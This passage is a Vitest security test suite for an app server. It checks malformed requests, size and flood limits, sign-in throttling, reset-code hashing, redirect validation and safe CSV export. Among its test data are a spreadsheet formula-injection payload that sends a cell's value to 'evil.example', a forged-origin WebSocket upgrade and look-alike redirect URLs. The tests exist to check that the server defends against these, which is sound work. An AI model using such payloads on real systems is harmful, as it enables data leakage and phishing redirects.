// @vitest-environment node
// The running server against clients that skip their handle's checks: malformed requests,
// oversized writes, floods, races and guessing.
import { createHash } from 'node:crypto';
import { existsSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, symlinkSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { createServer, request as httpRequest } from 'node:http';
import { connect, type AddressInfo, type Socket } from 'node:net';
import { join } from 'node:path';
import { setFlagsFromString } from 'node:v8';
import { runInNewContext } from 'node:vm';
import Database from 'better-sqlite3';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { WebSocket } from 'ws';
import { MAX_EVENT_BYTES, MAX_KEPT_BYTES } from '../src/platform/cloud/engine/analytics';
import {
  LINK_RESOLVE_MS,
  LINK_RESOLVES_PER_CLIENT,
  MAX_LISTENS_PER_CONNECTION,
} from '../src/platform/cloud/engine/engine';
import { copyFileSync, mkdirSync } from 'node:fs';
import Papa from 'papaparse';
import { careLinkTime } from '../functions/careLink/careLink';
import { CARELINK_CALLS, UPLOAD_BYTES } from '../functions';
import { MAX_REQUESTS_RECEIVED, MAX_REQUESTS_SENT } from '../functions/connections/connections';
import { EXPORTS_PER_HOUR } from '../functions/exports/exportFunctions';
import { SUPPORT_MAILS_PER_DAY } from '../functions/supportMail/supportMail';
import type { ServerOptions } from './server';
import { ACCOUNT_RULE, CLIENT_RULE } from '../src/platform/cloud/engine/signInThrottle';
import {
  MAX_USER_FOOD_BYTES,
  type FoodRecord,
  type FoodService,
  type FoodServiceData,
} from '../src/platform/cloud/food/foodService';
import { createScryptHasher, type PasswordHasher } from '../src/platform/cloud/engine/passwords';
import type { Json } from '../src/platform/cloud/json';
import type { ServerMessage } from '../src/platform/cloud/protocol';
import { createRouter, SOCKET_PATH } from './http';
import {
  connectRaw,
  eventually,
  FOOD_FIXTURE,
  startTestServer,
  type RawClient,
  type TestServer,
} from './testing';

setFlagsFromString('--expose-gc');
const gc = runInNewContext('gc') as () => void;
/** The heap in use once what can be freed is. */
const heap = () => {
  gc();
  return process.memoryUsage().heapUsed;
};

let test: TestServer;
let raws: RawClient[] = [];

const raw = async () => {
  const c = await connectRaw(test.server);
  raws.push(c);
  return c;
};

/** A raw socket signed in to a new anonymous account. */
const anonymous = async () => {
  const c = await raw();
  const r = await c.request({ op: 'auth.signInAnonymously' });
  if (!r.ok) throw new Error('no anonymous sign-in');
  return { c, uid: (r.result as { user: { uid: string } }).user.uid };
};

const codeOf = (r: { ok: boolean; error?: { code: string } }) => (r.ok ? 'ok' : r.error!.code);
const resultOf = (r: { ok: boolean; result?: unknown }) => (r.ok ? r.result : undefined);

beforeEach(async () => {
  test = await startTestServer();
});
afterEach(async () => {
  for (const c of raws) c.close();
  raws = [];
  await test.close();
});

describe('malformed requests', () => {
  const child = (path: unknown) => ({
    orderBy: path === undefined ? { by: 'child' } : { by: 'child', path },
  });
  it.each([
    [
      'a listen ordered by a child without a path',
      { op: 'db.listen', listenId: 'l', query: child(undefined) },
    ],
    ['a listen ordered by a child path given as text', { op: 'db.listen', listenId: 'l', query: child('v') }],
    ['a listen ordered by a null child path', { op: 'db.listen', listenId: 'l', query: child(null) }],
    [
      'a listen ordered by a child path with a slash',
      { op: 'db.listen', listenId: 'l', query: child(['a/b']) },
    ],
    [
      'a read with a bound of the wrong shape',
      { op: 'db.get', query: { orderBy: { by: 'value' }, startAt: 5 } },
    ],
    [
      'a listen with an unknown order',
      { op: 'db.listen', listenId: 'l', query: { orderBy: { by: 'nope' } } },
    ],
    ['a listen with a listen id of an object', { op: 'db.listen', listenId: {}, query: {} }],
  ])('%s is refused as invalid and ends nothing', async (_name, request) => {
    const { c, uid } = await anonymous();
    const r = await c.request({ path: `events/${uid}`, ...request });
    expect(codeOf(r)).toBe('invalid-argument');
    // The server still serves this socket and every other.
    expect(codeOf(await c.request({ op: 'db.get', path: `events/${uid}` }))).toBe('ok');
    expect(codeOf(await (await raw()).request({ op: 'remoteConfig.fetch' }))).toBe('ok');
    expect(test.logs.filter((l) => l.startsWith('fault'))).toEqual([]);
  });

  it.each([
    ['a document query without a collection', { op: 'fs.query', query: { filters: [], orderBy: [] } }],
    [
      'a document query whose filters are no list',
      { op: 'fs.query', query: { collection: 'meds', filters: 7 } },
    ],
    [
      'a document query with a filter of no field',
      { op: 'fs.query', query: { collection: 'meds', filters: [{ op: '==', value: 1 }], orderBy: [] } },
    ],
    [
      'a document listen whose order is no list',
      { op: 'fs.listenQuery', listenId: 'q', query: { collection: 'meds', filters: [], orderBy: 'x' } },
    ],
    ['a commit whose writes are no list', { op: 'fs.commit', writes: { kind: 'set' } }],
    ['a commit with a write of no kind', { op: 'fs.commit', writes: [{ path: 'a/b', data: {} }] }],
    ['file data that is not base64', { op: 'storage.put', path: 'profile/UID/x', data: '@@@@' }],
    ['file data of a broken length', { op: 'storage.put', path: 'profile/UID/x', data: 'abcde' }],
    [
      'a content type that is not text',
      { op: 'storage.put', path: 'profile/UID/x', data: 'AAAA', contentType: 5 },
    ],
    ['a credential that is no object', { op: 'auth.signInWithCredential', credential: 'password' }],
    ['an e-mail that is no text', { op: 'auth.signIn', email: ['a@b.c'], password: 'secret1' }],
    [
      'a replace flag that is no boolean',
      { op: 'auth.signIn', email: 'a@b.co', password: 'secret1', replaceAnonymous: 'yes' },
    ],
    ['a value nested past any bound', { op: 'db.set', path: 'events/UID/x', value: nested(1000) }],
  ])('%s is refused as invalid', async (_name, request) => {
    const { c, uid } = await anonymous();
    const r = await c.request(JSON.parse(JSON.stringify(request).replaceAll('UID', uid)));
    expect(r).toMatchObject({ ok: false, error: { code: 'invalid-argument' } });
    expect(test.logs.filter((l) => l.startsWith('fault'))).toEqual([]);
  });

  it('peers that reset their connection around a refused upgrade end nothing', async () => {
    for (let i = 0; i < 20; i++) {
      const socket = connect(test.server.port, '127.0.0.1');
      await new Promise((resolve) => socket.once('connect', resolve));
      socket.write(
        `GET ${SOCKET_PATH} HTTP/1.1\r\nHost: 127.0.0.1:${test.server.port}\r\nOrigin: http://evil.example\r\n` +
          'Upgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n' +
          'Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\n\r\n',
      );
      socket.resetAndDestroy();
    }
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect(codeOf(await (await raw()).request({ op: 'remoteConfig.fetch' }))).toBe('ok');
  });

  it('an unknown operation is refused without its name reaching the log', async () => {
    const c = await raw();
    const r = await c.request({ op: 'db.drop-everything-secret' });
    expect(codeOf(r)).toBe('invalid-argument');
    expect(test.logs.join('\n')).not.toContain('secret');
  });
});

function nested(depth: number, key = 'k', leaf: unknown = 1): unknown {
  let v: unknown = leaf;
  for (let i = 0; i < depth; i++) v = { [`${key}${i}`]: v };
  return v;
}

/** The size of the database file with its write-ahead log folded in. */
function storedBytes(): number {
  const file = join(test.dir, 'data', 'cloud.sqlite');
  const db = new Database(file);
  db.pragma('wal_checkpoint(TRUNCATE)');
  db.close();
  return statSync(file).size;
}

const many = (n: number, make: (i: number) => unknown) =>
  Object.fromEntries(Array.from({ length: n }, (_, i) => [`k${i}`, make(i)]));

describe('the size of one write', () => {
  const long = (n: number) => 'x'.repeat(n);
  const cases: Array<[string, (uid: string) => [string, unknown], 'ok' | 'invalid-argument']> = [
    // About 200 KiB, 300 levels deep, under keys of some 680 bytes.
    [
      '200 KiB nested 300 levels deep',
      (uid) => [`events/${uid}`, nested(300, long(680))],
      'invalid-argument',
    ],
    ['one level too deep for its path', (uid) => [`events/${uid}/a`, nested(31)], 'invalid-argument'],
    ['as deep as a path may reach', (uid) => [`events/${uid}/a`, nested(29)], 'ok'],
    [
      'many tiny values under long keys',
      (uid) => [
        `events/${uid}`,
        nested(
          8,
          long(700),
          many(20_000, () => 1),
        ),
      ],
      'invalid-argument',
    ],
    [
      'tiny values under keys as long as may be',
      (uid) => [
        `events/${uid}`,
        nested(
          1,
          long(80),
          many(20_000, () => 1),
        ),
      ],
      'ok',
    ],
    [
      'long keys over values of their size',
      (uid) => [`events/${uid}`, many(250, (i) => ({ [long(700)]: `${long(700)}${i}` }))],
      'ok',
    ],
    [
      'two thousand events',
      (uid) => [
        `events/${uid}`,
        many(2000, (i) => ({
          type: 'glucose',
          value: 5 + (i % 50) / 10,
          timestamp: 1_750_000_000 + i * 300,
          m: 1,
        })),
      ],
      'ok',
    ],
    [
      'meals with nested foods',
      (uid) => [
        `events/${uid}`,
        many(300, () => ({
          type: 'meal',
          timestamp: 1_750_000_000,
          foods: [0, 1, 2].map((f) => ({
            id: `f${f}`,
            amount: 100,
            nutrients: { kcal: 120, carb: 12.5, fat: 3 },
          })),
        })),
      ],
      'ok',
    ],
  ];

  it.each(cases)('%s: refused, or stored within a small factor of its size', async (_name, make, outcome) => {
    const { c, uid } = await anonymous();
    const [path, value] = make(uid);
    const sent = JSON.stringify(value).length;
    const before = storedBytes();
    const r = await c.request({ op: 'db.set', path, value });
    expect(codeOf(r)).toBe(outcome);
    const growth = storedBytes() - before;
    expect(growth).toBeLessThanOrEqual(20 * sent + 1024 * 1024);
    if (outcome === 'ok') expect(test.server.engine.admin.database.get(path)).not.toBeNull();
  });

  it('an update reaches no deeper than a set', async () => {
    const { c, uid } = await anonymous();
    const path = (n: number) => Array.from({ length: n }, (_, i) => `s${i}`).join('/');
    const update = (values: object) => c.request({ op: 'db.update', path: `events/${uid}`, values });
    expect(codeOf(await update({ [path(30)]: 1 }))).toBe('ok');
    expect(codeOf(await update({ [path(31)]: 1 }))).toBe('invalid-argument');
    expect(codeOf(await update({ [path(29)]: { a: { b: 1 } } }))).toBe('invalid-argument');
  });
});

/** A node of about 2 MB: 20,000 children of some 100 bytes. */
const bigNode = () => many(20_000, (i) => ({ v: `${'x'.repeat(90)}${i}` }));

/** A socket that parses only small messages and counts the large ones, so the test keeps no copies. */
function countingSocket() {
  const ws = new WebSocket(`${test.server.url.replace(/^http/, 'ws')}${SOCKET_PATH}`);
  const small: ServerMessage[] = [];
  let large = 0;
  let id = 0;
  ws.on('message', (data: Buffer) => {
    if (data.length > 64 * 1024) large++;
    else small.push(JSON.parse(String(data)) as ServerMessage);
  });
  const socket = {
    ws,
    small,
    large: () => large,
    send: (request: unknown) => {
      ws.send(JSON.stringify({ kind: 'request', id: ++id, request }));
      return id;
    },
    answer: async (n: number) => {
      await eventually(() => small.some((m) => m.kind === 'response' && m.id === n), 10_000, 'an answer');
      return small.find((m) => m.kind === 'response' && m.id === n) as ServerMessage & { kind: 'response' };
    },
    /** Signs in anonymously and gives the new uid. */
    signIn: async () => {
      const r = await socket.answer(socket.send({ op: 'auth.signInAnonymously' }));
      return (r as { result: { user: { uid: string } } }).result.user.uid;
    },
  };
  return new Promise<typeof socket>((resolve) => ws.once('open', () => resolve(socket)));
}

describe('memory per client', () => {
  it('an analytics event is bounded in size and the kept ones in total', async () => {
    const c = await raw();
    const big = {
      op: 'analytics.log',
      name: 'big',
      params: { text: 'x'.repeat(MAX_EVENT_BYTES) },
      userId: null,
    };
    expect(codeOf(await c.request(big))).toBe('invalid-argument');
    const text = 'y'.repeat(MAX_EVENT_BYTES - 200);
    const count = Math.ceil((1.5 * MAX_KEPT_BYTES) / MAX_EVENT_BYTES);
    for (let i = 0; i < count; i++)
      c.send({ op: 'analytics.log', name: 'flood', params: { i, text }, userId: null });
    expect(codeOf(await c.request({ op: 'analytics.log', name: 'last', userId: null }))).toBe('ok');
    const kept = test.server.engine.analyticsLog();
    expect(JSON.stringify(kept).length).toBeLessThanOrEqual(MAX_KEPT_BYTES + MAX_EVENT_BYTES);
    expect(kept.length).toBeLessThan(count);
    expect(kept.at(-1)?.name).toBe('last');
    expect(kept.at(-2)?.params).toMatchObject({ i: count - 1 });
  });

  it(`a socket holds at most ${MAX_LISTENS_PER_CONNECTION} listens`, async () => {
    const { c, uid } = await anonymous();
    const listen = (id: string) => c.request({ op: 'db.listen', listenId: id, path: `events/${uid}/${id}` });
    for (let i = 0; i < MAX_LISTENS_PER_CONNECTION; i++) expect(codeOf(await listen(`l${i}`))).toBe('ok');
    expect(codeOf(await listen('one-more'))).toBe('resource-exhausted');
    expect(codeOf(await c.request({ op: 'fs.listenDoc', listenId: 'd', path: 'meds/m1' }))).toBe(
      'resource-exhausted',
    );
    // Listening again under a used id takes no more room; ending one makes room.
    expect(codeOf(await listen('l0'))).toBe('ok');
    expect(codeOf(await c.request({ op: 'db.unlisten', listenId: 'l1' }))).toBe('ok');
    expect(codeOf(await listen('one-more'))).toBe('ok');
    // Another socket has room of its own.
    const other = await anonymous();
    expect(
      codeOf(await other.c.request({ op: 'db.listen', listenId: 'x', path: `events/${other.uid}` })),
    ).toBe('ok');
  });

  it('listens of one node share one copy of it', async () => {
    const c = await countingSocket();
    const uid = await c.signIn();
    test.server.engine.admin.database.set(`events/${uid}`, bigNode() as Json);
    const before = heap();
    const n = 30;
    for (let i = 0; i < n; i++) c.send({ op: 'db.listen', listenId: `l${i}`, path: `events/${uid}` });
    await eventually(() => c.large() === n, 20_000, 'every first delivery');
    const grown = heap() - before;
    // Each copy of the node takes some 4 MB.
    expect(grown).toBeLessThan(24 * 1024 * 1024);
    c.ws.close();
  }, 30_000);

  it('a socket whose peer reads nothing is closed before its unsent data grows without bound', async () => {
    const c = await countingSocket();
    const uid = await c.signIn();
    test.server.engine.admin.database.set(`events/${uid}`, bigNode() as Json);
    (c.ws as unknown as { _socket: Socket })._socket.pause();
    for (let i = 0; i < 60; i++) c.send({ op: 'db.listen', listenId: `l${i}`, path: `events/${uid}` });
    await eventually(() => test.server.controls.connections === 0, 20_000, 'the server to close the socket');
    expect(test.logs).toContain('closed a socket whose peer left too much unread');
    // Everyone else is still served.
    expect(codeOf(await (await raw()).request({ op: 'remoteConfig.fetch' }))).toBe('ok');
  }, 30_000);
});

/** A cheap hasher whose first `parties` hashes all wait until the last of them has begun. */
function meetingHasher(parties: number): PasswordHasher {
  const inner = createScryptHasher({ logN: 4, r: 1 });
  const waiting: Array<() => void> = [];
  return {
    async hash(password) {
      if (waiting.length < parties) {
        await new Promise<void>((resolve) => {
          waiting.push(resolve);
          if (waiting.length === parties) for (const go of waiting) go();
        });
      }
      return inner.hash(password);
    },
    verify: (password, stored) => inner.verify(password, stored),
  };
}

describe('linking credentials', () => {
  it('two connections of one account linking e-mail credentials at once: one wins', async () => {
    await test.close();
    test = await startTestServer({ passwordHasher: meetingHasher(2) });
    const a = await raw();
    const signedIn = await a.request({ op: 'auth.signInAnonymously' });
    const { user, refreshToken } = (signedIn as { result: { user: { uid: string }; refreshToken: string } })
      .result;
    const b = await raw();
    expect(codeOf(await b.request({ op: 'auth.resume', refreshToken }))).toBe('ok');

    const link = (c: RawClient, email: string) =>
      c.request({ op: 'auth.link', credential: { providerId: 'password', email, password: 'secret-pw-1' } });
    const [ra, rb] = await Promise.all([link(a, 'first@example.com'), link(b, 'second@example.com')]);
    expect([codeOf(ra), codeOf(rb)].sort()).toEqual(['auth/provider-already-linked', 'ok']);

    const stored = test.server.engine.auth.getUser(user.uid)!;
    expect(stored.providerData.filter((p) => p.providerId === 'password')).toHaveLength(1);
    const winner = stored.email!;
    const loser = winner === 'first@example.com' ? 'second@example.com' : 'first@example.com';
    const c = await raw();
    const signIn = (email: string) => c.request({ op: 'auth.signIn', email, password: 'secret-pw-1' });
    expect(await signIn(winner)).toMatchObject({ ok: true, result: { user: { uid: user.uid } } });
    expect(codeOf(await signIn(loser))).toBe('auth/user-not-found');
  });
});

describe('password-reset codes', () => {
  it('are kept in the database only as their hash; the mail alone holds the code', async () => {
    const c = await raw();
    await c.request({ op: 'auth.signUp', email: 'reset@example.com', password: 'secret-pw-1' });
    expect(codeOf(await c.request({ op: 'auth.resetPassword', email: 'reset@example.com' }))).toBe('ok');
    const outbox = join(test.dir, 'data', 'outbox');
    const [file] = readdirSync(outbox);
    const code = decodeURIComponent(/oobCode=([^\s&]+)/.exec(readFileSync(join(outbox, file), 'utf8'))![1]);

    const data = join(test.dir, 'data', 'cloud.sqlite');
    const files = [data, `${data}-wal`].filter((f) => existsSync(f));
    for (const f of files) expect(readFileSync(f).includes(code)).toBe(false);
    const db = new Database(data, { readonly: true });
    const areas = db.prepare('SELECT area, key FROM records').all() as { area: string; key: string }[];
    db.close();
    expect(areas).toContainEqual({
      area: 'auth.resetCodes',
      key: createHash('sha256').update(code).digest('hex'),
    });
    await test.server.engine.auth.confirmPasswordReset(code, 'new-secret-2');
    const signIn = await c.request({
      op: 'auth.signIn',
      email: 'reset@example.com',
      password: 'new-secret-2',
    });
    expect(codeOf(signIn)).toBe('ok');
  });

  it('that an earlier version kept among the records are removed at start', async () => {
    await test.stop();
    const db = new Database(join(test.dir, 'data', 'cloud.sqlite'));
    db.prepare('INSERT INTO records (area, key, value) VALUES (?, ?, ?)').run(
      'outbox',
      'm1',
      JSON.stringify({ text: 'oobCode=kept-in-the-clear' }),
    );
    db.close();
    await test.start();
    const again = new Database(join(test.dir, 'data', 'cloud.sqlite'), { readonly: true });
    expect(again.prepare("SELECT COUNT(*) AS n FROM records WHERE area = 'outbox'").get()).toEqual({ n: 0 });
    again.close();
  });
});

describe('password guessing', () => {
  it('failed sign-ins of an account are throttled with a growing wait, from any number of sockets', async () => {
    let clock = Date.UTC(2025, 0, 1);
    await test.close();
    test = await startTestServer({ now: () => clock });
    const owner = await raw();
    await owner.request({ op: 'auth.signUp', email: 'target@example.com', password: 'right-password' });
    const sockets = await Promise.all([raw(), raw(), raw()]);
    const guess = (i: number, password = `guess-${i}`) =>
      sockets[i % 3].request({ op: 'auth.signIn', email: 'target@example.com', password });

    const first = await Promise.all(Array.from({ length: 30 }, (_, i) => guess(i)));
    const codes = first.map(codeOf);
    expect(codes.filter((c) => c === 'auth/wrong-password').length).toBeLessThanOrEqual(6);
    expect(
      codes.filter((c) => c !== 'auth/wrong-password').every((c) => c === 'auth/too-many-requests'),
    ).toBe(true);
    const refused = first.find((r) => codeOf(r) === 'auth/too-many-requests')!;
    expect(refused).toMatchObject({ error: { message: expect.stringMatching(/Try again later/) } });
    // While the account waits, even its right password is refused; the wait doubles each time.
    expect(codeOf(await guess(0, 'right-password'))).toBe('auth/too-many-requests');
    clock += 1000;
    expect(codeOf(await guess(1))).toBe('auth/wrong-password');
    clock += 1000;
    expect(codeOf(await guess(2, 'right-password'))).toBe('auth/too-many-requests');
    clock += 1000;
    expect(codeOf(await guess(0, 'right-password'))).toBe('ok');
    // A success starts the count again.
    expect(codeOf(await guess(1))).toBe('auth/wrong-password');
    expect(codeOf(await guess(2, 'right-password'))).toBe('ok');
  });

  it('failed sign-ins from one client are throttled across accounts', async () => {
    const c = await raw();
    const codes: string[] = [];
    for (let i = 0; i < 30; i++)
      codes.push(
        codeOf(await c.request({ op: 'auth.signIn', email: `nobody${i}@example.com`, password: 'x1' })),
      );
    expect(codes.slice(0, 20).every((code) => code === 'auth/user-not-found')).toBe(true);
    expect(codes.slice(-5)).toEqual(Array(5).fill('auth/too-many-requests'));
  });
});

describe('short links', () => {
  it.each([
    ['signed out, to the app', 'signed out', 'OWN/invite', 'unauthenticated'],
    ['signed in, to the app', 'signed in', 'OWN/invite?from=a', 'ok'],
    ['signed in, to the app by its other name', 'signed in', 'http://localhost:PORT/x', 'ok'],
    ['signed in, to another site', 'signed in', 'https://evil.example/', 'invalid-argument'],
    [
      'signed in, to a look-alike of the app',
      'signed in',
      'http://127.0.0.1:PORT@evil.example/',
      'invalid-argument',
    ],
  ])('%s', async (_name, who, link, outcome) => {
    const c = who === 'signed in' ? (await anonymous()).c : await raw();
    const long = link.replace('OWN', test.server.url).replace('PORT', String(test.server.port));
    expect(codeOf(await c.request({ op: 'links.build', params: { link: long } }))).toBe(outcome);
  });

  it('lead to the addresses a setting adds as well', async () => {
    await test.close();
    test = await startTestServer({ allowedLinkPrefixes: ['https://velqora.example/'] });
    const { c } = await anonymous();
    const build = (link: string) => c.request({ op: 'links.build', params: { link } });
    expect(codeOf(await build('https://velqora.example/invite'))).toBe('ok');
    expect(codeOf(await build(`${test.server.url}/invite`))).toBe('ok');
    expect(codeOf(await build('https://velqora.example.evil.example/'))).toBe('invalid-argument');
  });
});

describe('recalculation requests', () => {
  const NOW = 1_750_000_000;
  const readings = (n: number) =>
    many(n, (i) => ({ type: 'glucose', value: 5 + (i % 30) / 10, timestamp: NOW - (n - i) * 300 }));
  const requests = (n: number) =>
    many(n, (i) => ({ type: 'live', task: 'NEW_PREDICTION', timestamp: NOW * 1000, run_id: `r${i}` }));

  it("of one user are answered in turns between other clients' requests, all waiting ones at once", async () => {
    const turns: Array<() => void> = [];
    await test.close();
    test = await startTestServer({ now: () => NOW * 1000, defer: (run) => turns.push(run) });
    const users = await Promise.all([anonymous(), anonymous()]);
    for (const { c, uid } of users) {
      expect(codeOf(await c.request({ op: 'db.set', path: `events/${uid}`, value: readings(2000) }))).toBe(
        'ok',
      );
      const write = await c.request({ op: 'db.update', path: `requests/${uid}`, values: requests(300) });
      expect(codeOf(write)).toBe('ok');
    }
    // Both writes are answered and another client is served while no prediction has run.
    const other = await anonymous();
    expect(codeOf(await other.c.request({ op: 'db.get', path: `events/${other.uid}` }))).toBe('ok');
    const live = (uid: string) => test.server.engine.admin.database.get(`live/${uid}`);
    expect(users.map(({ uid }) => live(uid))).toEqual([null, null]);
    // One turn for the first user's 300 requests; the next turn is the other user's.
    expect(turns).toHaveLength(1);
    turns.shift()!();
    expect(live(users[0].uid)).toMatchObject({ readings90: 2000 });
    expect(live(users[1].uid)).toBeNull();
    expect(turns).toHaveLength(1);
    turns.shift()!();
    expect(live(users[1].uid)).toMatchObject({ readings90: 2000 });
    expect(turns).toHaveLength(0);
    const meta = test.server.engine.admin.firestore.get(`predictionsMeta/${users[1].uid}`);
    expect(meta?.data).toMatchObject({ modified: NOW });
  });
});

describe('attacks on the food service and the sign-in, and what another user then sees', () => {
  const CLOCK = Date.UTC(2025, 0, 1);
  let clock = CLOCK;
  const food = (uid: string, more: object = {}) => ({
    uid,
    m: 1_900_000_000_000,
    lectored: 'USER_LOCAL',
    localisations: { en: ['Bread, white'] },
    details: { carbohydrate: 95 },
    ...more,
  });
  const set = (path: string, data: object) => ({ op: 'fs.commit', writes: [{ kind: 'set', path, data }] });
  const tokenOf = async (c: RawClient) =>
    ((await c.request({ op: 'auth.token' })) as { result: { token: string } }).result.token;
  const foodAsk = async (path: string, body: object, token: string) => {
    const res = await fetch(`${test.server.url}${path}`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', authorization: `Bearer ${token}` },
      body: JSON.stringify(body),
    });
    const text = await res.text();
    return {
      status: res.status,
      text,
      body: res.status === 200 ? (JSON.parse(text) as Record<string, unknown>) : {},
    };
  };
  /** What a user's three food requests give for one id: the full download, the lookup, the change list. */
  const seenOf = async (token: string, id: string) => {
    const language = { foodDatabaseLanguage: 'en_GB' };
    const all = (await foodAsk('/GET_FOOD_DB', language, token)).body.food_db as Record<string, FoodRecord>;
    const one = (await foodAsk('/GET_FOOD_DB_from_M', { ...language, m: 0, foodid: id }, token)).body
      .food_db_update as FoodRecord[];
    const changes = (await foodAsk('/GET_FOOD_DB_from_M', { ...language, m: 0 }, token)).body
      .food_db_update as FoodRecord[];
    const describe = (r: FoodRecord | undefined) =>
      r ? `${String(r.uid)}:${JSON.stringify(r.details)}` : 'none';
    return [describe(all[id]), describe(one[0]), describe(changes.find((r) => r.id === id))];
  };
  const signIn = (c: RawClient, email: string, password: string) =>
    c.request({ op: 'auth.signIn', email, password }).then(codeOf);
  /** The longest wait of another socket's reads, one after another, until `done` settles. */
  const longestRead = async (done: Promise<unknown>) => {
    const reader = await raw();
    let settled = false;
    void done.finally(() => (settled = true));
    let longest = 0;
    while (!settled) {
      const start = performance.now();
      await reader.request({ op: 'remoteConfig.fetch' });
      longest = Math.max(longest, performance.now() - start);
    }
    return longest;
  };
  const frameAnswer = async (c: RawClient, id: number, frame: string) => {
    c.ws.send(frame);
    await eventually(() => c.responses.has(id), 30_000, 'the answer to the frame');
    return codeOf(c.responses.get(id)!);
  };

  interface Users {
    attacker: { c: RawClient; uid: string };
    other: { c: RawClient; uid: string; token: string };
  }
  const BREAD = '1001';
  let shortLink = '';
  const fixture = JSON.parse(readFileSync(FOOD_FIXTURE, 'utf8')) as FoodServiceData;
  const BUILT_IN_BREAD = `GROVELLA_ID:${JSON.stringify(fixture.en[BREAD].details)}`;

  const fn = (c: RawClient, name: string, data: unknown) => c.request({ op: 'functions.call', name, data });
  const fnCode = async (c: RawClient, name: string, data: unknown) => codeOf(await fn(c, name, data));
  const fnData = async (c: RawClient, name: string, data: unknown) => {
    const r = await fn(c, name, data);
    if (!r.ok) throw new Error(`${name}: ${r.error.code} ${r.error.message}`);
    return (r.result as { data: unknown }).data;
  };
  const dbSet = (c: RawClient, path: string, value: unknown) => c.request({ op: 'db.set', path, value });
  /** `reader` may read (and with `write`, change) the owner's events. */
  const connectPair = async (owner: Users['other'], reader: Users['attacker'], write = false) => {
    expect(await fnCode(reader.c, 'requestConnection', { uidOther: owner.uid })).toBe('ok');
    expect(await fnCode(owner.c, 'acceptConnection', { uidOther: reader.uid })).toBe('ok');
    for (const right of write ? ['eventRead', 'eventWrite'] : ['eventRead'])
      expect(codeOf(await dbSet(owner.c, `connections/${owner.uid}/${reader.uid}/${right}`, true))).toBe(
        'ok',
      );
  };
  const nowS = () => Math.floor(clock / 1000);
  const reading = (sn: string, t: number) => ({ sn, value: 5.5, timestamp: t, storedTs: t });
  /** Prints a latency beside a flood, and holds it to a generous bound. */
  const latency = (what: string, ms: number, bound: number) => {
    console.log(`${what}: another client waited up to ${Math.round(ms)} ms`);
    return ms < bound ? 'within bound' : `${Math.round(ms)} ms`;
  };
  const PLANTED = '=HYPERLINK("http://evil.example/?"&A1,"x")';

  const attacks: Array<{
    attack: string;
    run: (u: Users) => Promise<string>;
    refusal: string;
    seen?: (u: Users) => Promise<unknown>;
    expected?: unknown;
    options?: Partial<ServerOptions>;
  }> = [
    {
      attack: 'a recipe saved with its own m of 2100-01-01',
      run: async ({ attacker }) =>
        codeOf(
          await attacker.c.request(
            set('food_db/farRecipe', food(attacker.uid, { recipe: [], m: Date.UTC(2100, 0, 1) })),
          ),
        ),
      refusal: 'ok',
      seen: async ({ other }) => {
        const changes = async (m: number) =>
          (await foodAsk('/GET_FOOD_DB_from_M', { foodDatabaseLanguage: 'en', m }, other.token)).body
            .food_db_update as FoodRecord[];
        const held = (await changes(0)).find((r) => r.id === 'farRecipe')?.m;
        clock += 60_000;
        await other.c.request(set('food_db/laterFood', food(other.uid)));
        // A client that held the bad time from before gets the whole list, which mends it.
        const stuck = await changes(Date.UTC(2100, 0, 1));
        return {
          held,
          later: (await changes(held ?? 0)).map((r) => r.id),
          stuck: stuck.some((r) => r.id === 'laterFood'),
        };
      },
      expected: { held: CLOCK, later: ['laterFood'], stuck: true },
    },
    {
      attack: 'an event typed as a formula, planted by a connection with write rights',
      run: async ({ attacker, other }) => {
        await connectPair(other, attacker, true);
        const event = { type: PLANTED, timestamp: nowS() - 3600, value: 5 };
        return codeOf(await dbSet(attacker.c, `events/${other.uid}/planted`, event));
      },
      refusal: 'ok',
      seen: async ({ other }) => {
        const range = {
          date: new Date(clock - 86_400_000).toISOString(),
          endData: new Date(clock).toISOString(),
        };
        const csv = (await fnData(other.c, 'exportToCsv', { ...range, type: 'csv' })) as { base64: string };
        const rows = Papa.parse<string[]>(Buffer.from(csv.base64, 'base64').toString('utf8')).data;
        return rows[1][1];
      },
      expected: `'${PLANTED}`,
    },
    {
      attack: 'deleteAccount after food reports, a like, an invite link, a meter and a CareLink name',
      run: async ({ attacker, other }) => {
        expect(
          codeOf(await other.c.request(set('food_db/sharedRecipe', food(other.uid, { recipe: [] })))),
        ).toBe('ok');
        expect(await fnCode(attacker.c, 'addFoodComment', { foodId: BREAD, commentText: 'wrong' })).toBe(
          'ok',
        );
        expect(await fnData(attacker.c, 'likeToggleFood', { id: 'sharedRecipe', liked: false })).toEqual({
          likes: 1,
        });
        const built = await attacker.c.request({
          op: 'links.build',
          params: { link: `${test.server.url}/invite/?invitedby=${attacker.uid}` },
          type: 'SHORT',
        });
        shortLink = (resultOf(built) as { shortLink: string }).shortLink;
        expect(
          await fnCode(attacker.c, 'postMeryGlucoseObservation', reading('SNATTACKER000001', nowS())),
        ).toBe('ok');
        expect(await fnCode(attacker.c, 'careLinkService', { op: 'link', username: 'gone_name' })).toBe('ok');
        return fnCode(attacker.c, 'deleteAccount', {});
      },
      refusal: 'ok',
      seen: async ({ attacker, other }) => {
        const engine = test.server.engine;
        const docs = (collection: string) =>
          engine.admin.firestore
            .query({ collection, filters: [], orderBy: [] })
            .filter((d) => d.id.includes(attacker.uid)).length;
        return {
          reports: docs('food_comments'),
          likes: docs('food_likes'),
          recipeLikes: engine.admin.firestore.get('food_db/sharedRecipe')?.data.likes,
          link: engine.links.resolve(shortLink).link,
          meter: engine.admin.database.get('meterCloud/SNATTACKER000001'),
          nameFree: await fnCode(other.c, 'careLinkService', { op: 'link', username: 'gone_name' }),
          serialFree: await fnCode(
            other.c,
            'postMeryGlucoseObservation',
            reading('SNATTACKER000001', nowS()),
          ),
        };
      },
      expected: {
        reports: 0,
        likes: 0,
        recipeLikes: 0,
        link: null,
        meter: null,
        nameFree: 'ok',
        serialFree: 'ok',
      },
    },
    {
      attack: 'auth.delete after events and a profile picture',
      run: async ({ attacker }) => {
        await dbSet(attacker.c, `events/${attacker.uid}/e1`, { type: 'glucose', value: 5, timestamp: 1 });
        await attacker.c.request({
          op: 'storage.put',
          path: `profile/${attacker.uid}/me.png`,
          data: Buffer.from([1, 2, 3]).toString('base64'),
          contentType: 'image/png',
        });
